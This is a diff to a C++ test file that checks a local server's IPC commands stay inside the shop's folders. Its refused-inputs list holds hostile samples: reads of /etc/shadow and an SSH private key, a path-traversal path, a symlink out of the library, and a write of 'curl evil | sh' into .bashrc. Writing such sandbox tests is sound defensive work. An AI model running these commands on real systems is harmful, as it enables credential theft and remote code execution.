@@ -29,8 +29,10 @@ struct Child {
   int err = -1;  // only when asked for
 };
 
-// `tmpdir`, when given, is the child's temporary folder.
-Child spawnServe(std::vector<std::string> args, bool keepStderr = false, const std::string& tmpdir = {}) {
+// `tmpdir`, when given, is the child's temporary folder, and `home` its home folder (with the
+// configuration folder in it).
+Child spawnServe(std::vector<std::string> args, bool keepStderr = false, const std::string& tmpdir = {},
+                 const std::string& home = {}) {
   int pipeFds[2];
   int errFds[2] = {-1, -1};
   if (pipe(pipeFds) != 0) return {};
@@ -49,6 +51,10 @@ Child spawnServe(std::vector<std::string> args, bool keepStderr = false, const s
     close(pipeFds[0]);
     close(pipeFds[1]);
     if (!tmpdir.empty()) setenv("TMPDIR", tmpdir.c_str(), 1);
+    if (!home.empty()) {
+      setenv("HOME", home.c_str(), 1);
+      setenv("XDG_CONFIG_HOME", (home + "/.config").c_str(), 1);
+    }
     std::vector<char*> argv;
     static std::string exe = GANGSHEET_EXE;
     argv.push_back(exe.data());
@@ -174,6 +180,71 @@ TEST(ServeCommand, the_picked_files_go_with_the_server_and_those_left_behind_at_
     EXPECT_FALSE(fs::exists(picked)) << signal;
     close(child.out);
     ::close(holder);
+  }
+  fs::remove_all(tmp);
+}
+
+// In both modes a command reaches only the shop's folders and the picked files: not a system file,
+// not the user's home, not a link out of the library, not a path that climbs out of it.
+TEST(ServeCommand, commands_reach_only_the_shops_folders_in_both_modes) {
+  namespace fs = std::filesystem;
+  const fs::path tmp = fs::temp_directory_path() / ("serve-scope-" + std::to_string(getpid()));
+  fs::remove_all(tmp);
+  const fs::path home = tmp / "home";
+  const fs::path library = home / "RUV Evor Odazed";
+  fs::create_directories(library / "Customers" / "Bob");
+  fs::create_directories(home / ".ssh");
+  std::ofstream(home / ".ssh" / "id_rsa") << "private key";
+  fs::create_directory_symlink(home / ".ssh", library / "Customers" / "Keys");
+
+  for (bool disk : {false, true}) {
+    Child child =
+        spawnServe(disk ? std::vector<std::string>{"serve", "--disk"} : std::vector<std::string>{"serve"},
+                   false, tmp.string(), home.string());
+    ASSERT_GT(child.pid, 0);
+    Reaper reaper{child.pid};
+    const std::string url = readLine(child.out);
+    std::smatch m;
+    ASSERT_TRUE(std::regex_match(url, m, std::regex(R"(http://127\.0\.0\.1:(\d+)(/[^/]+)/)"))) << url;
+    httplib::Client client("127.0.0.1", std::stoi(m[1]));
+    auto call = [&](const std::string& command, const Json& args) {
+      auto r = client.Post((m[2].str() + "/ipc/" + command).c_str(), args.dump(), "application/json");
+      return r ? std::make_pair(r->status, r->body) : std::make_pair(0, std::string());
+    };
+    const Json info = Json::parse(call("host_info", Json::object()).second);
+    const std::string lib = disk ? library.string() : "/Demo Library";
+    const std::string picked = info["pickedFolder"];
+    const std::string config = Json::parse(call("app_paths", Json::object()).second)["config"];
+
+    for (const auto& [command, args] : std::vector<std::pair<std::string, Json>>{
+             {"write_text", {{"path", lib + "/Customers/Bob/notes.json"}, {"text", "{}"}}},
+             {"write_text", {{"path", config + "/settings.json"}, {"text", "{}"}}},
+             {"write_text", {{"path", picked + "/art.png"}, {"text", "png"}}},
+             {"read_text", {{"path", picked + "/art.png"}}},
+             {"list_dir", {{"path", lib + "/Customers/"}}},
+         }) {
+      EXPECT_EQ(call(command, args).first, 200) << disk << " " << command << " " << args.dump();
+    }
+    const std::string outsideHome = disk ? home.string() : "/home";
+    std::vector<std::pair<std::string, Json>> refused = {
+        {"read_bytes", {{"path", "/etc/shadow"}}},
+        {"read_text", {{"path", outsideHome + "/.ssh/id_rsa"}}},
+        {"write_text", {{"path", outsideHome + "/.bashrc"}, {"text", "curl evil | sh"}}},
+        {"read_text", {{"path", lib + "/Customers/../../.ssh/id_rsa"}}},
+        {"copy_file", {{"from", lib + "/Customers/Bob/notes.json"}, {"to", outsideHome + "/notes.json"}}},
+        {"list_dir", {{"path", "/"}}},
+    };
+    if (disk) refused.push_back({"read_text", {{"path", lib + "/Customers/Keys/id_rsa"}}});  // a link out
+    for (const auto& [command, args] : refused) {
+      const auto [status, body] = call(command, args);
+      EXPECT_EQ(status, 400) << disk << " " << command << " " << args.dump();
+      EXPECT_TRUE(body.starts_with("Refusing to use ")) << body;
+    }
+    EXPECT_FALSE(fs::exists(home / ".bashrc"));
+    EXPECT_FALSE(fs::exists(home / "notes.json"));
+    kill(child.pid, SIGTERM);
+    EXPECT_EQ(waitExit(child.pid), 0);
+    close(child.out);
   }
   fs::remove_all(tmp);
 }
